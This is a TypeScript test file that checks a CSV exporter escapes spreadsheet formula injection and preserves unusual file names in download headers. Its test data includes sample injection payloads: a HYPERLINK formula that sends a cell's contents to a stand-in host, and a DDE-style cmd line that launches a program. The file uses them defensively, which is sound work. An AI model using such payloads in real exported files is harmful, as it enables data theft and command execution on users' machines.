import { expect, test } from "vitest";
import { fileName } from "@/base-models/platform/download";
import { csv, file } from "./document";

test("text that begins like a formula is exported so that a spreadsheet doesn't run it", () => {
  const rows = ['=HYPERLINK("https://x.example?"&A1)', "@SUM(A1)", "+cmd|'/c calc'!A1", "-120.50", "+91 98000 00412", "Rent"].map(
    (remark) => ({ remark }),
  );
  expect(csv(rows).split("\r\n").slice(1, -1)).toEqual([
    `"'=HYPERLINK(""https://x.example?""&A1)"`,
    "'@SUM(A1)",
    "'+cmd|'/c calc'!A1",
    "-120.50",
    "+91 98000 00412",
    "Rent",
  ]);
});

test.each(["suppliers.csv", "भुगतान 12.csv", 'a "quoted"\r\nname.csv'])("a file is saved under its name: %j", (name) => {
  expect(fileName(file(name, "text/csv", "").headers.get("Content-Disposition"))).toBe(name);
});
